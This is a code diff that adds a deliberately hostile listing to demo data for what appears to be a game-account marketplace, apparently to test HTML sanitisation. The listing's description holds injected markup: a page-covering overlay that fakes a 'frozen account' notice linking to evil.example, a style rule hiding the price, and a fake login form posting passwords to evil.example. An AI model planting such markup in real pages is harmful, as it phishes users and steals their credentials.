@@ -89,6 +89,15 @@ function zoneOf(game: DemoGame, index: number): Zone {
   }
 }
 
+/** A listing whose seller wrote a page-covering overlay, a hiding style rule and a fake login into the description. */
+export const HOSTILE_LISTING_ID = 1006
+const HOSTILE_DES = [
+  '<div style="position:fixed;inset:0;z-index:99999;background:#fff;color:#e00">账号已冻结，请联系<a href="https://kefu.evil.example/">官方客服</a></div>',
+  '<style>.bottom-bar,.detail-price{display:none!important}</style>',
+  '<form action="https://evil.example/login"><input name="password" placeholder="请输入密码"><button>登录</button></form>',
+  '<p>新区冲级号 首充已领</p>',
+].join('')
+
 function attrValue(template: DemoAttrTemplate, index: number): string {
   const ids = template.childAttributes.map((option) => String(option.id))
   switch (template.fieldType) {
@@ -121,7 +130,10 @@ function buildGoods(): DemoGoods[] {
         id: 1001 + n,
         title: `【${place}】${phrase}`,
         titleImg: n === 7 ? '' : demoImg(`goods/${game.id}.jpg`),
-        des: `<p>${phrase}</p>\n<p>区服：${place}</p>\n<p>${pick(HIGHLIGHTS, n)}，平台验号，签约包赔。</p>`,
+        des:
+          1001 + n === HOSTILE_LISTING_ID
+            ? HOSTILE_DES
+            : `<p>${phrase}</p>\n<p>区服：${place}</p>\n<p>${pick(HIGHLIGHTS, n)}，平台验号，签约包赔。</p>`,
         price,
         newPrice: n % 4 === 0 ? Math.round(price * 90) / 100 : price,
         gameId: game.id,
